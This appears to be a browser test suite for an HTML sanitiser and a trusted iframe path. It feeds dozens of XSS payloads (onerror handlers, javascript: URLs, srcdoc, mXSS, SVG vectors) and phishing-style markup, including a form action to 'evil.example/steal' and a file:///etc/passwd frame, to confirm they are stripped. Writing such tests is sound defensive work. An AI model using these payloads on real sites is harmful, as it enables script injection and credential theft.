// The sanitiser and the trusted frame path, run in a real browser: DOMPurify needs a real DOM.
import path from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { build, type Rollup } from 'vite'
import type { Browser, Page } from 'playwright-core'
import { launchBrowser } from './harness'

let browser: Browser
let page: Page

declare global {
  interface Window {
    Trust: typeof import('../src/ui/trust')
    __pwned?: string
  }
}

beforeAll(async () => {
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: path.resolve('src/ui/trust.ts'), formats: ['iife'], name: 'Trust' },
    },
  })) as Rollup.RollupOutput[]
  const code = out[0].output[0].code
  browser = await launchBrowser()
  const context = await browser.newContext()
  // Nothing may leave the page: frames that slip through must not load anything either.
  await context.route('**/*', (r) => r.abort())
  page = await context.newPage()
  await page.setContent('<!doctype html><html><head></head><body><div id="box"></div></body></html>')
  await page.addScriptTag({ content: code })
})
afterAll(async () => browser?.close())

// Each payload sets window.__pwned if any of its code runs.
const P = (tag: string) => `window.__pwned='${tag}'`
const HOSTILE: string[] = [
  `<script>${P('script')}</script>`,
  `<img src=x onerror="${P('onerror')}">`,
  `<IMG SRC="x" OnError="${P('onerror caps')}">`,
  `<a id="a1" href="javascript:${P('href')}">x</a>`,
  `<a id="a2" href="  JaVaScRiPt:${P('href caps')}">x</a>`,
  `<a id="a3" href="jav&#x09;ascript:${P('href tab')}">x</a>`,
  `<a id="a4" href="data:text/html,<script>${P('data')}</script>">x</a>`,
  `<iframe src="javascript:parent.${P('iframe js')}"></iframe>`,
  `<iframe srcdoc="<script>parent.${P('srcdoc')}</script>"></iframe>`,
  `<frameset onload="${P('frameset')}"><frame src="javascript:parent.${P('frame')}"></frameset>`,
  `<object data="javascript:${P('object')}"></object>`,
  `<embed src="javascript:${P('embed')}">`,
  `<svg onload="${P('svg onload')}"><script>${P('svg script')}</script></svg>`,
  `<svg><a xlink:href="javascript:${P('xlink')}"><text>x</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${P('mxss math')}">`,
  `<form action="javascript:${P('form')}"><button id="b1" formaction="javascript:${P('formaction')}">x</button></form>`,
  `<base href="javascript:${P('base')}//">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${P('meta')}">`,
  `<link rel="import" href="data:text/html,<script>${P('link')}</script>">`,
  `<style>@import "data:text/css,x";</style><p>styled</p>`,
  `<div style="background:url(javascript:${P('style')})">x</div>`,
  `<noscript><p title="</noscript><img src=x onerror=${P('noscript')}>">`,
  `<p>ok<scr<script>ipt>${P('split')}</script></p>`,
  `<details open ontoggle="${P('ontoggle')}">x</details>`,
  `<body onload="${P('body')}">`,
  `<input autofocus onfocus="${P('onfocus')}">`,
  `<template><img src=x onerror="${P('template')}"></template>`,
  `<video><source onerror="${P('source')}"></video>`,
  `<audio src=x onerror="${P('audio')}"></audio>`,
  `<img src="x" srcset="javascript:${P('srcset')}">`,
  `<iframe src="https://ok.example/v" onload="${P('iframe onload')}"></iframe>`,
  `<div><iframe src="https://ok.example/v"><img src=x onerror="${P('in frame')}"></iframe></div>`,
]

const FORBIDDEN_IN_SANITIZED =
  /<(script|iframe|frame|frameset|object|embed|base|meta|link|form|svg|math|style)\b|\son\w+\s*=|javascript:|srcdoc|formaction|data:text\/html/i

/** Puts each output into the page, taps every link and button, and tells whether any code ran. */
async function runIn(outputs: string[]): Promise<string | undefined> {
  return page.evaluate(async (list) => {
    const box = document.getElementById('box')!
    for (const html of list) {
      box.innerHTML = html
      for (const el of box.querySelectorAll<HTMLElement>('a, button, input')) {
        el.focus()
        el.click()
      }
      await new Promise((r) => setTimeout(r, 20))
    }
    await new Promise((r) => setTimeout(r, 300))
    box.innerHTML = ''
    return window.__pwned
  }, outputs)
}

// Markup that opens boxes above the page or asks for input.
const MODAL = [
  '<dialog open>Digite sua senha</dialog>',
  '<dialog id="d1"><p>Sessão expirada</p></dialog><button commandfor="d1" command="show-modal">Entrar</button>',
  '<div popover id="p1">Senha:</div><button popovertarget="p1" popovertargetaction="show">Abrir</button>',
  '<div popover="manual" id="p2">Aviso</div><a popovertarget="p2">Abrir</a>',
  '<p popover="auto" id="p3" class="x">Aviso</p><span interestfor="p3">passe</span>',
  '<form method="dialog"><input type="password" name="senha" autofocus><button>OK</button></form>',
  '<input type="password" placeholder="Senha"><textarea>t</textarea><select><option>Opção</option></select>',
  '<button formaction="https://evil.example/steal" formmethod="post" form="f1">Enviar</button>',
  '<datalist id="l"><option value="a"></option></datalist><output>saída</output>',
]

/** Puts each output into the page, taps every element, and lists what opened above the page ("index: markup"). */
function boxesOpened(outputs: string[]): Promise<string[]> {
  return page.evaluate(async (list) => {
    const box = document.getElementById('box')!
    const found: string[] = []
    for (const [i, html] of list.entries()) {
      box.innerHTML = html
      for (const el of box.querySelectorAll<HTMLElement>('*')) el.click()
      await new Promise((r) => setTimeout(r, 20))
      for (const el of document.querySelectorAll(':modal, :popover-open, dialog[open]'))
        found.push(`${i}: ${el.outerHTML}`)
    }
    box.innerHTML = ''
    return found
  }, outputs)
}

describe('sanitize', () => {
  it('removes everything that runs code or embeds a page', async () => {
    const outputs = await page.evaluate((list) => list.map((h) => window.Trust.sanitize(h)), HOSTILE)
    outputs.forEach((out, i) => expect(out, HOSTILE[i]).not.toMatch(FORBIDDEN_IN_SANITIZED))
    expect(await runIn(outputs)).toBeUndefined()
  })

  it('keeps the harmless rest', async () => {
    const out = await page.evaluate(() =>
      window.Trust.sanitize(
        '<p class="x">Olá <strong>mundo</strong> <a href="https://x.example/a">link</a> <img src="https://x.example/i.jpg" alt="foto"></p><script>bad()</script><ul><li>um</li></ul>',
      ),
    )
    expect(out).toBe(
      '<p class="x">Olá <strong>mundo</strong> <a href="https://x.example/a">link</a> <img src="https://x.example/i.jpg" alt="foto"></p><ul><li>um</li></ul>',
    )
  })

  it('removes forms, their controls and whatever opens a box above the app, keeping the text', async () => {
    const outputs = await page.evaluate((list) => list.map((h) => window.Trust.sanitize(h)), MODAL)
    for (const [i, out] of outputs.entries())
      expect(out, MODAL[i]).not.toMatch(
        /<(dialog|form|input|button|select|option|textarea|datalist|output)\b|\s(popover\w*|command\w*|interestfor|form\w*|method|autofocus)\s*=?/i,
      )
    expect(outputs[0]).toBe('Digite sua senha')
    expect(outputs[2]).toBe('<div id="p1">Senha:</div>Abrir')
    // Put in the page and tapped, nothing opens above it.
    expect(await boxesOpened(outputs)).toEqual([])
  })

  it('the page notices a box opened above it (so the check above can fail)', async () => {
    const opened = await boxesOpened(MODAL)
    expect(new Set(opened.map((o) => o.split(':')[0]))).toEqual(new Set(['0', '1', '2']))
  })

  it('lets a link open a new window only as "_blank", with no opener, and reads scheme-less addresses as https', async () => {
    const out = await page.evaluate(() =>
      [
        '<a href="https://x.example/a" target="_BLANK" rel="opener">a</a>',
        '<a href="https://x.example/a" target="_top">a</a>',
        '<a href="https://x.example/a" target="janela" rel="opener">a</a>',
        '<a href="https://x.example/a" rel="opener">a</a>',
        '<a href="//x.example/a">a</a><img src=" //x.example/i.jpg" alt="i">',
        '<a href="/local">a</a>',
      ].map((h) => window.Trust.sanitize(h)),
    )
    expect(out).toEqual([
      '<a href="https://x.example/a" target="_blank" rel="noopener noreferrer">a</a>',
      '<a href="https://x.example/a">a</a>',
      '<a href="https://x.example/a" rel="opener">a</a>',
      '<a href="https://x.example/a" rel="opener">a</a>',
      '<a href="https://x.example/a">a</a><img src="https://x.example/i.jpg" alt="i">',
      '<a href="/local">a</a>',
    ])
  })

  it('shows anything but text as an empty place', async () => {
    const out = await page.evaluate(() => [undefined, null, 42, {}, ''].map((v) => window.Trust.sanitize(v)))
    expect(out).toEqual(['', '', '', '', ''])
  })
})

describe('unsafe, the trusted frame path', () => {
  it('keeps nothing but http(s) frames with harmless attributes', async () => {
    const outputs = await page.evaluate((list) => list.map((h) => window.Trust.unsafe(h)), HOSTILE)
    for (const [i, out] of outputs.entries()) {
      expect(out, HOSTILE[i]).not.toMatch(/\son\w+\s*=|javascript:|srcdoc|data:|style=/i)
      expect(out, HOSTILE[i]).toMatch(/^(<iframe src="https?:\/\/[^"]+"( [a-z]+="[^"<>]*")*><\/iframe>)*$/)
    }
    expect(await runIn(outputs)).toBeUndefined()
  })

  it('keeps a video frame as a player needs it, without features a player has no use for', async () => {
    const out = await page.evaluate(() =>
      window.Trust.unsafe(
        '<p>Assista:</p><iframe width="560" height="315" src="https://www.youtube.com/embed/abc?rel=0" title="Vídeo" frameborder="0" ' +
          'allow="autoplay; encrypted-media; camera; microphone; geolocation; picture-in-picture" allowfullscreen name="x" sandbox="allow-top-navigation"></iframe>' +
          '<iframe src="//evil.example/x"></iframe><iframe src="file:///etc/passwd"></iframe><iframe></iframe>',
      ),
    )
    const sandbox = 'allow-scripts allow-same-origin allow-presentation allow-popups'
    expect(out).toBe(
      `<iframe src="https://www.youtube.com/embed/abc?rel=0" sandbox="${sandbox}" width="560" height="315" frameborder="0" allowfullscreen="" title="Vídeo" allow="autoplay; encrypted-media; picture-in-picture"></iframe>` +
        `<iframe src="https://evil.example/x" sandbox="${sandbox}" title="Vídeo"></iframe>`,
    )
  })

  it('gives every frame our sandbox, never one that lets the page navigate the app', async () => {
    const out = await page.evaluate(() =>
      [
        '<iframe src="https://a.example/v" sandbox="allow-top-navigation allow-scripts"></iframe>',
        '<iframe src="https://a.example/v" sandbox=""></iframe>',
        '<iframe src="https://a.example/v" SANDBOX="allow-top-navigation-by-user-activation"></iframe>',
        '<iframe src="https://a.example/v"></iframe>',
      ].map((h) => {
        const box = document.createElement('div')
        box.innerHTML = window.Trust.unsafe(h)
        return [...box.querySelectorAll('iframe')].map((f) => [...f.sandbox].sort().join(' '))
      }),
    )
    const ours = 'allow-popups allow-presentation allow-same-origin allow-scripts'
    expect(out).toEqual([[ours], [ours], [ours], [ours]])
  })

  it("embeds no page of the app's own origin: the app would run nested in itself with its rights", async () => {
    const out = await page.evaluate(() =>
      window.Trust.unsafe(
        `<iframe src="${location.origin}/#/app/browse"></iframe><iframe src="${location.origin.toUpperCase()}/index.html"></iframe>`,
      ),
    )
    expect(out).toBe('')
  })

  it('shows anything but text as an empty place', async () => {
    const out = await page.evaluate(() => [undefined, null, 42, {}, ''].map((v) => window.Trust.unsafe(v)))
    expect(out).toEqual(['', '', '', '', ''])
  })
})

it('the page notices code that runs (so the checks above can fail)', async () => {
  expect(await runIn([`<img src=x onerror="${P('probe')}">`])).toBe('probe')
  await page.evaluate(() => delete window.__pwned)
})
